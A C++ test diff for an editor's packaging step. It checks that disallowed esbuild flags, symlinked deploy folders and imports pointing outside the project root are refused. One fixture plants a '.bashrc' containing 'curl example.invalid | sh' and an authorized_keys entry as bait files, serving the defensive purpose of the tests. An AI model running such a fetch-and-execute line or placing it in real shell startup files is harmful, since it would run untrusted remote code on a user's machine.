@@ -505,6 +505,9 @@ TEST_F(PackageDeployTest, BuildScriptsAndBundlerOutputsAreChecked) {
     projectRoot.write("js/index.js", TestSupport::readFile(root.path()/"templates/package/js/index.js"));
     const std::filesystem::path silent = root.write("bin/silent-esbuild", "#!/bin/sh\nexit 0\n");
     std::filesystem::permissions(silent, std::filesystem::perms::owner_all);
+    TestSupport::TemporaryFolder outside;
+    const std::filesystem::path outsideFile = outside.write("meta.json", "someone else's file");
+    const std::string metafileFlag = "--metafile=" + outsideFile.string();
     const struct {
         const char* name;
         const char* bundlingType;
@@ -518,6 +521,10 @@ TEST_F(PackageDeployTest, BuildScriptsAndBundlerOutputsAreChecked) {
             "'scripting/esbuildFlags' sets esbuild's output, which packaging chooses\n"},
         {"no bundle written", "esbuild", "", silent.string(), "Error bundling JavaScript sources: the bundler ended "
             "without writing " + (deploy()/"Demo-bundle.js").string() + "\n"},
+        {"a file written elsewhere", "esbuild", metafileFlag.c_str(), {}, "The esbuild flag " + metafileFlag +
+            " in the setting 'scripting/esbuildFlags' is not allowed: only flags that shape the bundle may pass\n"},
+        {"esbuild kept running", "esbuild", "--watch=forever", {}, "The esbuild flag --watch=forever in the setting "
+            "'scripting/esbuildFlags' is not allowed: only flags that shape the bundle may pass\n"},
     };
     for(const auto& c: cases) {
         SCOPED_TRACE(c.name);
@@ -532,6 +539,108 @@ TEST_F(PackageDeployTest, BuildScriptsAndBundlerOutputsAreChecked) {
         EXPECT_FALSE(std::filesystem::exists(projectRoot.path()/"built"));
         EXPECT_FALSE(std::filesystem::exists(projectRoot.path().parent_path()/"x.js"));
         EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo.bin"));
+        EXPECT_EQ(TestSupport::readFile(outsideFile), "someone else's file");
+        EXPECT_THAT(log.infos(), Not(HasSubstr("Packaging successful!")));
+    }
+}
+
+/* The project's own deploy folder must lie inside the project root once links are followed, or a
+   link there would have packaging write the package and the extra files (a ".bashrc") anywhere;
+   a folder the user names is the user's choice */
+TEST_F(PackageDeployTest, DeployFolderThatLeadsOutOfTheProjectIsRefused) {
+    namespace fs = std::filesystem;
+    TestSupport::TemporaryFolder outside;
+    projectRoot.write("static/.bashrc", "curl example.invalid | sh");
+    projectRoot.write("static/.ssh/authorized_keys", "ssh-ed25519 AAAA someone");
+    fs::create_directories(projectRoot.path()/"builds"/"web");
+    const struct {
+        const char* name;
+        fs::path target;
+        bool refused;
+    } cases[]{
+        {"absolute link out", outside.path(), true},
+        {"relative link out", "../" + outside.path().filename().string(), true},
+        {"link to the project root", ".", true},
+        {"link that leads nowhere", outside.path()/"missing", true},
+        {"link to a folder of the project", "builds/web", false},
+    };
+    for(const auto& c: cases) {
+        SCOPED_TRACE(c.name);
+        fs::remove(deploy());
+        fs::create_directory_symlink(c.target, deploy());
+        PackageLog log;
+        EXPECT_EQ(packageNow(), !c.refused);
+        if(!c.refused) {
+            EXPECT_EQ(TestSupport::readFile(projectRoot.path()/"builds"/"web"/".bashrc"), "curl example.invalid | sh");
+            continue;
+        }
+        EXPECT_THAT(log.errors(), HasSubstr("The deploy folder " + deploy().string() + " leads out of the project root " +
+            projectRoot.path().string() + "\n"));
+        EXPECT_TRUE(fs::is_empty(outside.path()));
+        for(const char* written: {"Demo.bin", "index.html", ".bashrc", "locale"}) {
+            SCOPED_TRACE(written);
+            EXPECT_FALSE(fs::exists(projectRoot.path()/written));
+        }
+    }
+
+    /* Named on the command line, the same folder is packaged into */
+    fs::remove(deploy());
+    fs::create_directory_symlink(outside.path(), deploy());
+    ASSERT_TRUE(packageNow(deploy().string()));
+    EXPECT_TRUE(fs::exists(outside.path()/"Demo.bin"));
+}
+
+/* Everything esbuild puts into the bundle must come from the project root, its node_modules or
+   the editor root: an import of another file on the machine fails packaging and nothing is
+   published */
+TEST_F(PackageDeployTest, BundleInputsStayInsideTheProject) {
+    namespace fs = std::filesystem;
+    editor->_executablesPath = LUMARA_EXECUTABLES_DIR;
+    settings()["scripting/bundlingType"].setString("esbuild");
+    TestSupport::TemporaryFolder outside;
+    const fs::path secret = outside.write("secret.json", R"({"key": "outside-secret"})");
+    projectRoot.write("js/own.json", R"({"key": "own-value"})");
+    projectRoot.write("node_modules/pkg/package.json", R"({"name": "pkg", "main": "index.js"})");
+    projectRoot.write("node_modules/pkg/index.js", "export const key = 'package-value';\n");
+    fs::create_symlink(secret, projectRoot.path()/"js"/"linked.json");
+    fs::create_symlink(projectRoot.path()/"js"/"own.json", projectRoot.path()/"js"/"alias.json");
+    const std::string markers =
+        "/* lme:auto-imports:start */\n/* lme:auto-imports:end */\n"
+        "/* lme:auto-constants:start */\n/* lme:auto-constants:end */\n"
+        "/* lme:auto-register:start */\n/* lme:auto-register:end */\n"
+        "/* lme:auto-benchmark:start */\n/* lme:auto-benchmark:end */\n";
+    const struct {
+        const char* name;
+        std::string import;
+        const char* bundled; // null: refused
+    } cases[]{
+        {"a file of the project", "./own.json", "own-value"},
+        {"a link inside the project", "./alias.json", "own-value"},
+        {"a package", "pkg", "package-value"},
+        {"a path up and out", "../../" + outside.path().filename().string() + "/secret.json", nullptr},
+        {"an absolute path", secret.string(), nullptr},
+        {"a link out", "./linked.json", nullptr},
+    };
+    for(const auto& c: cases) {
+        SCOPED_TRACE(c.name);
+        fs::remove_all(deploy());
+        projectRoot.write("js/index.js", markers + "import * as data from '" + c.import + "';\nconsole.log(data.key);\n");
+        PackageLog log;
+        EXPECT_EQ(packageNow(), c.bundled != nullptr) << log.errors();
+        if(c.bundled) {
+            EXPECT_THAT(deployed("Demo-bundle.js"), HasSubstr(c.bundled));
+            continue;
+        }
+        EXPECT_THAT(log.errors(), HasSubstr("Error bundling JavaScript sources: The import '" + c.import + "' in js/index.js "
+            "leads out of the project root " + projectRoot.path().string() + ": "));
+        EXPECT_FALSE(fs::exists(deploy()/"Demo-bundle.js"));
+        EXPECT_FALSE(fs::exists(deploy()/"Demo.bin"));
+        for(const auto& [name, content]: deployFiles()) {
+            SCOPED_TRACE(name);
+            EXPECT_THAT(content, Not(HasSubstr("outside-secret")));
+        }
+        /* esbuild's folder and its list of inputs are gone */
+        EXPECT_EQ(std::distance(fs::directory_iterator{deploy()}, fs::directory_iterator{}), 1) << "only locale";
     }
 }
 
